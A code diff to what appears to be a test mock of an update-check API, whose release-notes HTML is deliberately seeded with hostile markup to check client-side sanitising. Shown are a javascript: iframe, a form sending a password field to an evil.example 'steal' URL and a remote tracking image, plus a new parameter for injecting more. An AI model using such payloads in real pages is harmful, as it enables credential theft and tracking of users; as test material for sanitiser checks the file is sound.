@@ -26,7 +26,7 @@ const VERSION = /^\d{1,6}(\.\d{1,6}){0,3}$/
  * javascript: link, a frame, a form, a style that loads a remote image). `window.__notesRan`
  * becomes set if any of them runs.
  */
-function releaseNotes(version: string, pageBase: string): string {
+function releaseNotes(version: string, pageBase: string, extra: string): string {
   return [
     `<p><strong>${version}</strong> 更新内容：</p>`,
     '<ol>',
@@ -42,6 +42,7 @@ function releaseNotes(version: string, pageBase: string): string {
     '<iframe src="javascript:parent.__notesRan=\'frame\'"></iframe>',
     '<form action="https://evil.example/steal"><input name="pwd"></form>',
     '<div style="background: url(https://evil.example/track.png)">&nbsp;</div>',
+    extra,
   ].join('')
 }
 
@@ -56,7 +57,7 @@ export function registerUpdateOperations(router: ApiRouter): ApiRouter {
     return ok({
       need_update: older ? 1 : 0,
       version_name: latest,
-      update_info: older ? releaseNotes(latest, ctx.urls?.api ?? '') : '',
+      update_info: older ? releaseNotes(latest, ctx.urls?.api ?? '', ctx.state.extraReleaseNotes) : '',
     })
   })
 
